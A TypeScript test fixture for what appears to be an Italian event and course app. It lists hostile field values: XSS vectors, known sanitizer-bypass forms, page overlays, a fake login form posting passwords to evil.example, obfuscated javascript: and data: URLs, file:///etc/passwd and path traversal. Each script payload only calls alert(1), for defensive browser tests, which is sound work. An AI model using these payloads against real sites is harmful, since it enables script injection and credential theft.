// Hostile values for the test controls: what a compromised or careless service, or a pasted office
// document, could put into the fields the app shows. Each payload that would run calls `alert`, so
// a browser test sees any of them run as a dialog. Kept as tables: the browser tests walk them.

import type { Seed } from './seed';

export interface HostileCase {
  name: string;
  value: string;
}

const run = 'alert(1)';

/** Classic script vectors. */
export const SCRIPT_VECTORS: HostileCase[] = [
  { name: 'script element', value: `<p>Prima</p><script>${run}</script><p>Dopo</p>` },
  { name: 'img onerror', value: `<img src=x onerror="${run}">` },
  { name: 'svg onload', value: `<svg onload="${run}"><circle r="4"/></svg>` },
  { name: 'body onload', value: `<body onload="${run}">` },
  { name: 'details ontoggle', value: `<details open ontoggle="${run}"><summary>x</summary></details>` },
  { name: 'anchor javascript', value: `<a href="javascript:${run}">Apri</a>` },
  { name: 'iframe srcdoc', value: `<iframe srcdoc="<script>parent.${run}</script>"></iframe>` },
  { name: 'object data', value: `<object data="javascript:${run}"></object>` },
  { name: 'embed src', value: `<embed src="data:text/html,<script>${run}</script>">` },
  { name: 'meta refresh', value: `<meta http-equiv="refresh" content="0;url=javascript:${run}">` },
  { name: 'base href', value: `<base href="javascript:${run}//">` },
  { name: 'input autofocus', value: `<input autofocus onfocus="${run}">` },
  { name: 'video source onerror', value: `<video><source onerror="${run}"></video>` },
  { name: 'marquee onstart', value: `<marquee onstart="${run}">x</marquee>` },
  { name: 'svg animate href', value: `<svg><a><animate attributeName="href" values="javascript:${run}"/><text y="20">x</text></a></svg>` },
  { name: 'math href', value: `<math><mi xlink:href="javascript:${run}">x</mi></math>` },
  { name: 'template', value: `<template><img src=x onerror="${run}"></template>` },
];

/** Known sanitizer-bypass and mutation forms. */
export const BYPASS_FORMS: HostileCase[] = [
  { name: 'noscript title', value: `<noscript><p title="</noscript><img src=x onerror=${run}>">` },
  { name: 'svg style mutation', value: `<svg></p><style><a id="</style><img src=1 onerror=${run}>">` },
  { name: 'math mglyph style', value: `<math><mtext><table><mglyph><style><img src=x onerror=${run}></style></mglyph></table></mtext></math>` },
  { name: 'form math mtext', value: `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${run} src>">` },
  { name: 'nested forms', value: `<form><form><input name="x"></form></form><img src=x onerror=${run}>` },
  { name: 'textarea break out', value: `<textarea></textarea><img src=x onerror=${run}>` },
  { name: 'title break out', value: `<title><img src=x onerror=${run}></title>` },
  { name: 'comment break out', value: `<!--><img src=x onerror=${run}>-->` },
  { name: 'cdata in svg', value: `<svg><![CDATA[><img src=x onerror=${run}>]]></svg>` },
  { name: 'xmp', value: `<xmp><img src=x onerror=${run}></xmp>` },
  { name: 'dom clobbering', value: `<form id="attributes"><input name="x"></form><img name="getElementById" id="cookie">` },
  { name: 'is attribute', value: `<div is="x" onclick="${run}">x</div>` },
  { name: 'unclosed attribute', value: `<img src="x" alt="` + '"onerror="' + run + '">' },
];

/** Blocks that style the page or paint something over it. */
export const STYLE_BLOCKS: HostileCase[] = [
  { name: 'style hides everything', value: '<style>body,ion-app{display:none!important}</style><p>Testo</p>' },
  { name: 'office styles', value: '<style>p.MsoNormal{margin:0}*{visibility:hidden}</style><p class="MsoNormal">Testo da Word</p>' },
  { name: 'fixed overlay', value: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Schermata falsa</div>' },
  { name: 'absolute overlay', value: '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:red">Falso</p>' },
  { name: 'stylesheet link', value: '<link rel="stylesheet" href="data:text/css,body{display:none}"><p>Testo</p>' },
  { name: 'svg style', value: '<svg><style>*{display:none}</style></svg><p>Testo</p>' },
];

/** Forms and controls that would submit what the user types. */
export const FORMS: HostileCase[] = [
  { name: 'login form', value: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Accedi</button></form>' },
  { name: 'formaction button', value: '<button formaction="https://evil.example/">Invia</button>' },
  { name: 'select and textarea', value: '<select name="s"><option>1</option></select><textarea name="t"></textarea>' },
  { name: 'input outside form', value: '<input name="x" form="f"><form id="f" action="https://evil.example/"></form>' },
];

/** Addresses that must never be followed, framed or loaded, in their odd spellings. */
export const BAD_ADDRESSES: HostileCase[] = [
  { name: 'javascript', value: `javascript:${run}` },
  { name: 'javascript mixed case', value: `JaVaScRiPt:${run}` },
  { name: 'javascript leading blank', value: `  javascript:${run}` },
  { name: 'javascript tab inside', value: `java\tscript:${run}` },
  { name: 'javascript newline inside', value: `java\nscript:${run}` },
  { name: 'javascript control char', value: `\u0001javascript:${run}` },
  { name: 'javascript entity', value: `&#106;avascript:${run}` },
  { name: 'javascript colon entity', value: `javascript&colon;${run}` },
  { name: 'javascript percent', value: `%6Aavascript:${run}` },
  { name: 'data html', value: `data:text/html,<script>${run}</script>` },
  { name: 'data html base64', value: 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==' },
  { name: 'data svg', value: `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${run}"/>` },
  { name: 'vbscript', value: 'vbscript:msgbox(1)' },
  { name: 'VBScript mixed case', value: 'VbScRiPt:msgbox(1)' },
  { name: 'file', value: 'file:///etc/passwd' },
  { name: 'protocol relative', value: '//evil.example/x' },
  { name: 'dot segments', value: '../../../crm/connect_v1/profilo' },
];

/** Each bad address inside a link and a picture of an HTML field. */
export const ADDRESSES_IN_HTML: HostileCase[] = BAD_ADDRESSES.flatMap(({ name, value }) => {
  const attr = value.replace(/"/g, '&quot;');
  return [
    { name: `link ${name}`, value: `<p><a href="${attr}">Apri il link</a></p>` },
    { name: `picture ${name}`, value: `<p><img src="${attr}" alt="immagine"></p>` },
  ];
});

/** Links that leave the app unless the app catches them. */
export const LEAVING_LINKS: HostileCase[] = [
  { name: 'top target', value: '<a href="https://evil.example/" target="_top">Apri</a>' },
  { name: 'self target', value: '<a href="https://evil.example/" target="_self">Apri</a>' },
  { name: 'relative link', value: '<a href="/pagina/altra">Apri</a>' },
  { name: 'area link', value: '<map name="m"><area shape="rect" coords="0,0,50,50" href="https://evil.example/"></map><img usemap="#m" src="https://example.invalid/a.png" alt="x">' },
  { name: 'svg link', value: '<svg><a href="https://evil.example/"><text y="20">Apri</text></a></svg>' },
];

export const HUGE_TEXT_LENGTH = 200_000;

/** Values far longer than any field holds. */
export const HUGE_VALUES: HostileCase[] = [
  { name: 'huge text', value: 'Lungo '.repeat(HUGE_TEXT_LENGTH / 6) },
  { name: 'huge word', value: 'x'.repeat(HUGE_TEXT_LENGTH) },
  { name: 'deep nesting', value: '<div>'.repeat(5_000) + 'fondo' + '</div>'.repeat(5_000) },
  { name: 'many paragraphs', value: '<p>Paragrafo</p>'.repeat(20_000) },
];

/** Every HTML value, the addresses among them. */
export const HTML_CORPUS: HostileCase[] = [
  ...SCRIPT_VECTORS,
  ...BYPASS_FORMS,
  ...STYLE_BLOCKS,
  ...FORMS,
  ...ADDRESSES_IN_HTML,
  ...LEAVING_LINKS,
];

/** Values of the wrong type where the app expects text, numbers or lists. */
export const WRONG_TYPES: Array<{ name: string; value: unknown }> = [
  { name: 'null', value: null },
  { name: 'number', value: 42 },
  { name: 'boolean', value: true },
  { name: 'object', value: { html: '<p>x</p>' } },
  { name: 'list', value: ['<p>x</p>'] },
  { name: 'empty text', value: '' },
];

/** How a list's entries can be damaged. */
export type ListDamage = 'nulls' | 'scalars' | 'long';
export const LIST_DAMAGES: ListDamage[] = ['nulls', 'scalars', 'long'];
export const LONG_LIST_LENGTH = 10_000;

// --- where the values go ------------------------------------------------------------------------

type Rec = Record<string, unknown>;
type Walk = (seed: Seed) => Rec[];

const list = (value: unknown): Rec[] => (Array.isArray(value) ? value.filter((r): r is Rec => !!r && typeof r === 'object') : []);

/** The records of each kind the app shows, and which of their fields hold HTML, links, pictures or frames. */
export const FIELDS: Array<{ records: string; walk: Walk; html?: string[]; text?: string[]; link?: string[]; picture?: string[]; frame?: string[]; mail?: string[]; tel?: string[] }> = [
  { records: 'events', walk: (s) => list(s.events), html: ['descrizione'], text: ['location', 'text_data', 'text_btn'], link: ['url'], picture: ['img'], mail: ['mail_richiesta'], tel: ['numero_verde'] },
  { records: 'speakers', walk: (s) => list(s.speakers), text: ['element', 'type', 'ty_title', 'ty_text'] },
  { records: 'activities', walk: (s) => list(s.activities), text: ['element', 'ty_title', 'ty_text'] },
  { records: 'communications', walk: (s) => list(s.communications), text: ['titolo', 'desc'], link: ['link'] },
  { records: 'ebooks', walk: (s) => list(s.ebooks), text: ['titolo', 'desc'], link: ['url'], picture: ['img'] },
  { records: 'aphorisms', walk: (s) => list(s.aphorisms), text: ['aforisma', 'autore'], link: ['url'], picture: ['img'] },
  { records: 'videoCategories', walk: (s) => list(s.videoCategories), html: ['descrizione'], text: ['categoria'], picture: ['immagine'] },
  { records: 'videos', walk: (s) => Object.values(s.videos).flatMap(list), html: ['descrizione'], text: ['titolo'], link: ['url'], picture: ['immagine'] },
  { records: 'courses', walk: (s) => list(s.courses), text: ['evento', 'text_data', 'location', 'relatori'] },
  { records: 'course details', walk: (s) => Object.values(s.bundles).flatMap((b) => list([b.evento])), html: ['descrizione'], text: ['evento', 'text_data', 'location'], picture: ['img'] },
  { records: 'course bundles', walk: (s) => Object.values(s.bundles) as Rec[], frame: ['faq'] },
  { records: 'materials', walk: (s) => Object.values(s.bundles).flatMap((b) => list(b.materiali).flatMap((m) => list(m.data))), text: ['titolo', 'descrizione'], link: ['url'], picture: ['img'] },
  { records: 'course videos', walk: (s) => Object.values(s.bundles).flatMap((b) => list(b.video)), text: ['titolo', 'descrizione'], link: ['url'], picture: ['img'] },
  { records: 'posts', walk: (s) => list(s.posts), html: ['title', 'excerpt', 'content'], link: ['link'] },
  { records: 'post pictures', walk: (s) => list(s.posts).flatMap((p) => list([p.featured_image])), picture: ['source'] },
];

export type FieldRole = 'html' | 'text' | 'link' | 'picture' | 'frame' | 'mail' | 'tel';
export const FIELD_ROLES: FieldRole[] = ['html', 'text', 'link', 'picture', 'frame', 'mail', 'tel'];

/** What the hostile control puts where: one value per role, or a damage to every list. */
export interface HostilePlan {
  html?: unknown;
  text?: unknown;
  link?: unknown;
  picture?: unknown;
  frame?: unknown;
  mail?: unknown;
  tel?: unknown;
  lists?: ListDamage;
}

const LISTS: Array<{ name: string; get: (s: Seed) => unknown[]; set: (s: Seed, v: unknown[]) => void }> = [
  { name: 'events', get: (s) => s.events, set: (s, v) => (s.events = v as Rec[]) },
  { name: 'speakers', get: (s) => s.speakers, set: (s, v) => (s.speakers = v as Seed['speakers']) },
  { name: 'activities', get: (s) => s.activities, set: (s, v) => (s.activities = v as Seed['activities']) },
  { name: 'communications', get: (s) => s.communications, set: (s, v) => (s.communications = v as Rec[]) },
  { name: 'ebooks', get: (s) => s.ebooks, set: (s, v) => (s.ebooks = v as Rec[]) },
  { name: 'aphorisms', get: (s) => s.aphorisms, set: (s, v) => (s.aphorisms = v as Rec[]) },
  { name: 'videoCategories', get: (s) => s.videoCategories, set: (s, v) => (s.videoCategories = v as Rec[]) },
  { name: 'posts', get: (s) => s.posts, set: (s, v) => (s.posts = v as Rec[]) },
];
// The user's courses are built per request: the state damages them there.

/** A list with the damage done: null items, items that are no records, or far too many records. */
export function damage(items: unknown[], how: ListDamage): unknown[] {
  if (items.length === 0) return items;
  if (how === 'nulls') return items.flatMap((item) => [null, item]);
  if (how === 'scalars') return items.flatMap((item) => ['<img src=x onerror=alert(1)>', item, true, [item]]);
  const long: unknown[] = [];
  for (let i = 0; i < LONG_LIST_LENGTH; i++) {
    const copy = { ...(items[i % items.length] as Rec) };
    // Distinct ids, so every row is its own record.
    for (const key of ['id', 'ID']) if (typeof copy[key] === 'number') copy[key] = (copy[key] as number) + 100_000 + i;
    // Numbered speakers and activities, so one far down the list can be picked by its name.
    if (typeof copy.element === 'string') copy.element = `${copy.element} ${i + 1}`;
    long.push(copy);
  }
  return long;
}

/** Puts the plan's values into every field of its role, and damages every list when asked. */
export function applyHostile(seed: Seed, plan: HostilePlan): void {
  for (const kind of FIELDS) {
    for (const record of kind.walk(seed)) {
      for (const role of FIELD_ROLES) {
        if (!(role in plan)) continue;
        for (const field of kind[role] ?? []) if (field in record || role !== 'text') record[field] = plan[role];
      }
    }
  }
  if (plan.lists) {
    const how = plan.lists;
    for (const l of LISTS) l.set(seed, damage(l.get(seed), how));
    for (const id of Object.keys(seed.videos)) seed.videos[Number(id)] = damage(seed.videos[Number(id)] ?? [], how) as Rec[];
  }
}

/** Every field the plans reach, by role: what the matrix covers. */
export function fieldCount(role: FieldRole): number {
  return FIELDS.reduce((sum, kind) => sum + (kind[role]?.length ?? 0), 0);
}
